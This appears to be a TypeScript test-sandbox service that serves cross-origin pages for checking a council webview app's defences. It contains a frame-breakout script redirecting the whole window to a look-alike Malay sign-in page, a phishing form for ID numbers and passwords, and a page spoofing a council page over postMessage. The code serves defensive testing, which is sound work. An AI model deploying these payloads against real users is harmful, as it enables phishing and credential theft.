/**
 * Pages of another origin than the council's: the sandbox answers them only on its outside address
 * (`SANDBOX_OUTSIDE_HOST`, at the sandbox's port), and nowhere else.
 *
 * - `/provider/pay?amount=A&return=R`: a payment provider's page, which council pages send the user
 *   through: it shows the amount and, on "Sahkan Pembayaran", goes back to R (a council address).
 * - `/luar/advert.html`: an advert, as a council page may embed one; one tap on it tries every way out
 *   of its frame: the whole app's window to the look-alike sign-in page, a new window, its parent frame.
 * - `/luar/jump.html`: a page of this origin reached by an ordinary link, which on a tap tries the same.
 * - `/luar/phish.html`: a look-alike of the app's sign-in page, whose form posts to `/luar/collect`.
 * - `/luar/claim.html?as=R`: a page that says hello to the app as the page at R (a council address)
 *   would, over a message port of its own, and notes whatever reaches it; a tap posts "btn_home" on
 *   the app's channel and goes to R.
 *
 * What each page tried shows in the page (`data-testid` "luar.tried"); every request is logged as the
 * other services' are, so a test sees that nothing reached `/luar/collect`.
 */
import { SANDBOX_OUTSIDE_HOST } from '../../config/settings';
import { formValue, queryValue, type SandboxService } from '../context';
import { escapeHtml, scriptValue } from '../lib/html';

const PHISH = '/outside/luar/phish.html';

function page(title: string, body: string, script = ''): string {
  return `<!DOCTYPE html>
<html lang="ms">
<head><meta charset="utf-8"><meta name="viewport" content="width=device-width, initial-scale=1">
<title>${escapeHtml(title)}</title>
<style>body { font-family: sans-serif; padding: 16px; } button { font-size: 15px; padding: 8px 12px; }</style>
</head>
<body>
<h1>${escapeHtml(title)}</h1>
${body}
<p data-testid="luar.tried"></p>
<script>
var tried = [];
function note(text) { tried.push(text); document.querySelector('[data-testid="luar.tried"]').textContent = tried.join(' | '); }
function attempt(name, fn) { try { fn(); note(name + ' sent'); } catch (e) { note(name + ' ' + e.name); } }
${script}
</script>
</body>
</html>
`;
}

/** Every way a frame has out of its place, each tried and noted. */
const BREAK_OUT = `
function breakOut() {
  var phish = new URL(${scriptValue(PHISH)}, location.href).href;
  attempt('top', function () { window.top.location.href = phish; });
  attempt('open', function () { if (window.open(phish, '_blank') === null) throw { name: 'NoWindow' }; });
  attempt('parent', function () { if (window.parent !== window) window.parent.location.href = phish; });
  attempt('opener', function () { if (window.opener) window.opener.location.href = phish; });
}`;

/** A return address the provider goes back to: an http(s) address, never a script. */
function returnAddress(value: string | undefined): string | null {
  if (value === undefined || value.length > 2000) return null;
  try {
    const url = new URL(value);
    return url.protocol === 'http:' || url.protocol === 'https:' ? url.href : null;
  } catch {
    return null;
  }
}

export const outside: SandboxService = {
  name: 'outside',
  plugin: async (scope) => {
    // Another origin, or nothing: on the council's address these pages do not exist.
    scope.addHook('onRequest', async (request, reply) => {
      if (request.hostname !== SANDBOX_OUTSIDE_HOST) {
        return reply.code(404).type('text/plain; charset=utf-8').send('Not found');
      }
    });

    scope.get('/provider/pay', async (request, reply) => {
      const back = returnAddress(queryValue(request, 'return'));
      const amount = queryValue(request, 'amount') ?? '';
      if (back === null) {
        return reply
          .code(400)
          .type('text/html; charset=utf-8')
          .send(page('Ralat', '<p>Alamat kembali tiada.</p>'));
      }
      return reply.type('text/html; charset=utf-8').send(
        page(
          'Penyedia Pembayaran',
          `<p>Amaun: <b data-testid="provider.amount">${escapeHtml(amount)}</b></p>
<button type="button" data-testid="provider.confirm" onclick="confirmPayment()">Sahkan Pembayaran</button>`,
          `function confirmPayment() { location.href = ${scriptValue(back)}; }`,
        ),
      );
    });

    scope.get('/luar/advert.html', async (_request, reply) =>
      reply
        .type('text/html; charset=utf-8')
        .send(
          page(
            'Iklan',
            '<button type="button" data-testid="advert.tap" onclick="breakOut()">Tawaran istimewa</button>',
            BREAK_OUT,
          ),
        ),
    );

    scope.get('/luar/jump.html', async (_request, reply) =>
      reply
        .type('text/html; charset=utf-8')
        .send(
          page(
            'Laman luar',
            '<button type="button" data-testid="jump.tap" onclick="breakOut()">Teruskan</button>',
            BREAK_OUT,
          ),
        ),
    );

    scope.get('/luar/claim.html', async (request, reply) => {
      const as = returnAddress(queryValue(request, 'as'));
      if (as === null) {
        return reply.code(400).type('text/html; charset=utf-8').send(page('Ralat', '<p>Alamat tiada.</p>'));
      }
      return reply.type('text/html; charset=utf-8').send(
        page(
          'Laman luar',
          '<button type="button" data-testid="claim.home" onclick="home()">Laman Utama</button>',
          `function heard(text) { note(text); if (typeof window.__note === 'function') window.__note(text); }
window.loadCart = function (v) { heard('loadCart ' + v); };
window.setId = function (v) { heard('setId ' + v); };
window.addEventListener('message', function (e) { heard('window ' + JSON.stringify(e.data)); });
var pipe = new MessageChannel();
pipe.port1.onmessage = function (e) { heard('port ' + JSON.stringify(e.data)); };
window.parent.postMessage({ kind: 'hello', bridge: 'appWebView', url: ${scriptValue(as)} }, '*', [pipe.port2]);
pipe.port1.postMessage({ kind: 'loaded' });
function home() {
  pipe.port1.postMessage({ kind: 'message', channel: 'callbackApp', message: 'btn_home' });
  setTimeout(function () { location.href = ${scriptValue(as)}; }, 0);
}`,
        ),
      );
    });

    scope.get('/luar/phish.html', async (_request, reply) =>
      reply.type('text/html; charset=utf-8').send(
        page(
          'Log Masuk',
          `<form method="post" action="/outside/luar/collect">
<input name="u" data-testid="phish.identity" placeholder="No. Kad Pengenalan">
<input name="p" type="password" data-testid="phish.password" placeholder="Kata Laluan">
<button type="submit" data-testid="phish.submit">Log Masuk</button>
</form>`,
        ),
      ),
    );

    scope.post('/luar/collect', async (request, reply) => {
      const got = formValue(request, 'u') === undefined ? 'nothing' : 'an identity';
      return reply.type('text/html; charset=utf-8').send(page('Terima kasih', `<p>Received ${got}.</p>`));
    });
  },
};
